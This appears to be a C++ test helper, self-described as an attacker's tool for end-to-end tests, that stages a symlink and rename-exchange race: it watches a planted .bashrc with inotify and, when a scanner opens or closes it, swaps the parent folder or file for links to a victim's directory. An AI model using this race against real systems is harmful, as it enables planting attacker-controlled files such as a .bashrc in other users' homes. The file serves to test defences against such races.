// SPDX-License-Identifier: GPL-2.0-or-later
// An attacker's tool for the end-to-end tests: makes FOLDER/d/.bashrc with CONTENT and a link
// FOLDER/link to VICTIM, then, when something opens the file (inotify IN_OPEN: the scanner),
// exchanges d with the link so that d names the victim's folder.
//   parent-swapper FOLDER VICTIM CONTENT open|close|storm|file
// open: one exchange when the file is first opened; close: when it is first closed after
// reading (the scan is over, the move is to come); storm: exchanges for half a second from the
// first open; file: at that close the file itself is replaced by a link to VICTIM/.bashrc. Prints "ready" once the watch is set and "swapped N" at the end.
#include <fcntl.h>
#include <poll.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <cstring>
#include <string>

int main(int argc, char** argv) {
  if (argc != 5) {
    std::fprintf(stderr, "usage: parent-swapper FOLDER VICTIM CONTENT open|close|storm|file\n");
    return 2;
  }
  const std::string folder = argv[1], victim = argv[2], content = argv[3], mode = argv[4];
  const std::string d = folder + "/d", link = folder + "/link", file = d + "/.bashrc";
  if (mkdir(folder.c_str(), 0755) != 0 || mkdir(d.c_str(), 0755) != 0 || symlink(victim.c_str(), link.c_str()) != 0) {
    std::perror("setup");
    return 1;
  }
  int fd = open(file.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0644);
  if (fd < 0 || write(fd, content.data(), content.size()) != static_cast<ssize_t>(content.size()) || close(fd) != 0) {
    std::perror("write");
    return 1;
  }
  int in = inotify_init1(IN_CLOEXEC);
  if (in < 0 || inotify_add_watch(in, file.c_str(), IN_OPEN | IN_CLOSE_NOWRITE) < 0) {
    std::perror("inotify");
    return 1;
  }
  std::printf("ready\n");
  std::fflush(stdout);
  const uint32_t wanted = mode == "close" || mode == "file" ? IN_CLOSE_NOWRITE : IN_OPEN;
  bool seen = false;
  auto exchange = [&] { return renameat2(AT_FDCWD, d.c_str(), AT_FDCWD, link.c_str(), RENAME_EXCHANGE) == 0; };
  long swaps = 0;
  while (!seen) {
    pollfd p{in, POLLIN, 0};
    if (poll(&p, 1, 60000) <= 0) {
      std::printf("no open\n");
      return 0;
    }
    alignas(inotify_event) char buffer[4096];
    ssize_t n = read(in, buffer, sizeof buffer);
    for (ssize_t at = 0; at < n;) {
      auto* event = reinterpret_cast<inotify_event*>(buffer + at);
      if (event->mask & wanted) seen = true;
      at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
    }
  }
  if (mode == "storm") {
    auto end = std::chrono::steady_clock::now() + std::chrono::milliseconds(500);
    while (std::chrono::steady_clock::now() < end) swaps += exchange();
  } else if (mode == "file") {
    swaps +=
        rename(file.c_str(), (d + "/.kept").c_str()) == 0 && symlink((victim + "/.bashrc").c_str(), file.c_str()) == 0;
  } else {
    swaps += exchange();
  }
  std::printf("swapped %ld\n", swaps);
  return 0;
}
